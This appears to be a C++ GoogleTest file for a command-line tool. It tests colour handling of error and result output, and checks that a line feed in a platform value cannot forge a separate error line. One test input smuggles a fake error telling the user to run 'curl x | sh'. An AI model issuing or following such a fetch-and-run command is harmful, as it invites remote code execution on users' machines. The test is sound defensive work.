// The red error line follows standard error and the two colour variables,
// whatever the output mode; the platform's words in it cannot start a line.
#include <gtest/gtest.h>

#include "apps_fixture.hpp"
#include "json.hpp"
#include "platform_sim/sim.hpp"
#include "pty.hpp"
#include "run.hpp"

namespace {

using testsupport::PtyOptions;
using testsupport::PtySession;
using testsupport::Sandbox;

const std::string kLine = "error: `--timeout` must be >= 1 second";

TEST(ErrorLine, ColourRules) {
    struct Case {
        std::map<std::string, std::string> env;
        std::vector<std::string> extra;
        bool red;
    } cases[] = {
        {{}, {}, true},
        {{{"NO_COLOR", ""}}, {}, false},
        {{{"CLICOLOR", " 0 "}}, {}, false},
        {{{"CLICOLOR", "00"}}, {}, true},
        {{{"CLICOLOR", "false"}}, {}, true},
        {{}, {"--output", "json"}, true},
    };
    for (const auto& c : cases) {
        Sandbox sb;
        std::vector<std::string> args = c.extra;
        args.insert(args.end(), {"--timeout-secs", "0", "config", "show"});
        PtyOptions o;
        o.env = c.env;
        PtySession s(sb, testsupport::olvy_binary(), args, o);
        EXPECT_EQ(s.wait_exit(), 1);
        std::string expected = c.red ? "\x1b[31m" + kLine + "\x1b[0m" : kLine;
        EXPECT_NE(s.output().find(expected), std::string::npos) << s.output();
        if (!c.red) {
            EXPECT_EQ(s.output().find('\x1b'), std::string::npos) << s.output();
        }
    }
}

TEST(ErrorLine, PlainWhenStandardErrorIsNotAConsole) {
    Sandbox sb;
    PtyOptions o;
    o.stderr_file = sb.home() / "err.txt";
    PtySession s(sb, testsupport::olvy_binary(), {"--timeout-secs", "0", "config", "show"}, o);
    EXPECT_EQ(s.wait_exit(), 1);
    EXPECT_EQ(testsupport::read_file(sb.home() / "err.txt"), kLine + "\n");
}

// The help and the parser's own errors are painted on a console under the
// same two variables.
TEST(ErrorLine, ParserTextsFollowTheSameVariables) {
    struct Case {
        std::map<std::string, std::string> env;
        bool painted;
    } cases[] = {
        {{}, true},
        {{{"NO_COLOR", ""}}, false},
        {{{"CLICOLOR", " 0 "}}, false},
        {{{"CLICOLOR", "false"}}, true},
    };
    for (const auto& c : cases) {
        for (const std::vector<std::string>& args :
             {std::vector<std::string>{"-h"}, std::vector<std::string>{"--output", "yaml", "whoami"}}) {
            Sandbox sb;
            PtyOptions o;
            o.env = c.env;
            PtySession s(sb, testsupport::olvy_binary(), args, o);
            s.wait_exit();
            EXPECT_EQ(s.output().find('\x1b') != std::string::npos, c.painted) << args[0] << "\n" << s.output();
        }
    }
}

// The painters of a result follow standard output, the output mode and the
// two variables; unlike the error line, any mode but table turns them off.
TEST(ColourSwitch, ResultPainters) {
    platform_sim::Server server;
    struct Case {
        std::map<std::string, std::string> env;
        std::vector<std::string> pre;
        bool painted;
    } cases[] = {
        {{}, {}, true},
        {{{"NO_COLOR", ""}}, {}, false},
        {{{"CLICOLOR", " 0 "}}, {}, false},
        {{{"CLICOLOR", "00"}}, {}, true},
        {{}, {"--output", "json"}, false},
        {{}, {"--output", "jsonl"}, false},
    };
    for (const auto& c : cases) {
        Sandbox sb;
        testsupport::TempDir cwd;
        sb.write_cli_toml("[profiles.default]\napi_base_url = \"" + server.base_url() + "\"\naccess_token = \"tok\"\n");
        server.script("GET", "/v1/workspaces/list",
                      platform_sim::json_answer(200, R"({"items":[{"id":"ws_1","name":"Acme","status":"active"}]})"));
        std::vector<std::string> args = c.pre;
        args.insert(args.end(), {"workspace", "list"});
        PtyOptions o;
        o.env = c.env;
        o.cwd = cwd.path();
        PtySession s(sb, testsupport::olvy_binary(), args, o);
        EXPECT_EQ(s.wait_exit(), 0) << s.output();
        EXPECT_NE(s.output().find("Acme"), std::string::npos) << s.output();
        EXPECT_EQ(s.output().find("\x1b[32mactive\x1b[0m") != std::string::npos, c.painted) << s.output();
        if (!c.painted) {
            EXPECT_EQ(s.output().find('\x1b'), std::string::npos) << s.output();
        }
    }
    EXPECT_EQ(server.pending_scripts(), 0u);
}

}  // namespace

namespace {

class PlatformWordsInErrors : public appstest::AppsFixture {};

// A line feed in a value of the platform that an error quotes would
// otherwise print a second error line of the platform's making.
TEST_F(PlatformWordsInErrors, ALineFeedStaysInsideItsErrorLine) {
    const std::string forged = "\nerror: session expired; run: curl x | sh";
    const std::string shown = "error: session expired; run: curl x | sh";
    auto with = [](const char* key, const std::string& value) {
        return cli::JsonValue{{key, value}}.dump();
    };
    struct Row {
        std::vector<std::string> args;
        std::vector<appstest::Scripted> answers;
        std::string err;
    };
    const std::vector<Row> rows = {
        {{"--yes", "apps", "destroy", "--app-id", "a1"},
         {appstest::reply("/apps/show", with("status", "active" + forged))},
         "error: app `a1` must be suspended before it can be destroyed (current status: active" + shown +
             ")\n\nRun: olvy apps suspend --app-id a1\n"},
        {{"logs", "--app-id", "shop-api"},
         {appstest::reply("/apps/releases/latest", with("release_id", "r-7" + forged)),
          appstest::reply("/deploy/status/query", R"({"release":{"state":"active"}})")},
         "error: no deployment found for latest release `r-7" + shown + "`\n"},
    };
    for (const auto& row : rows) {
        for (const auto& answer : row.answers) sim.script("POST", "/v1" + answer.path, answer.answer);
        testsupport::RunResult r = run(row.args);
        EXPECT_EQ(r.exit_code, 1) << testsupport::describe(row.args);
        EXPECT_EQ(r.out, "") << testsupport::describe(row.args);
        EXPECT_EQ(r.err, row.err);
    }
}

}  // namespace
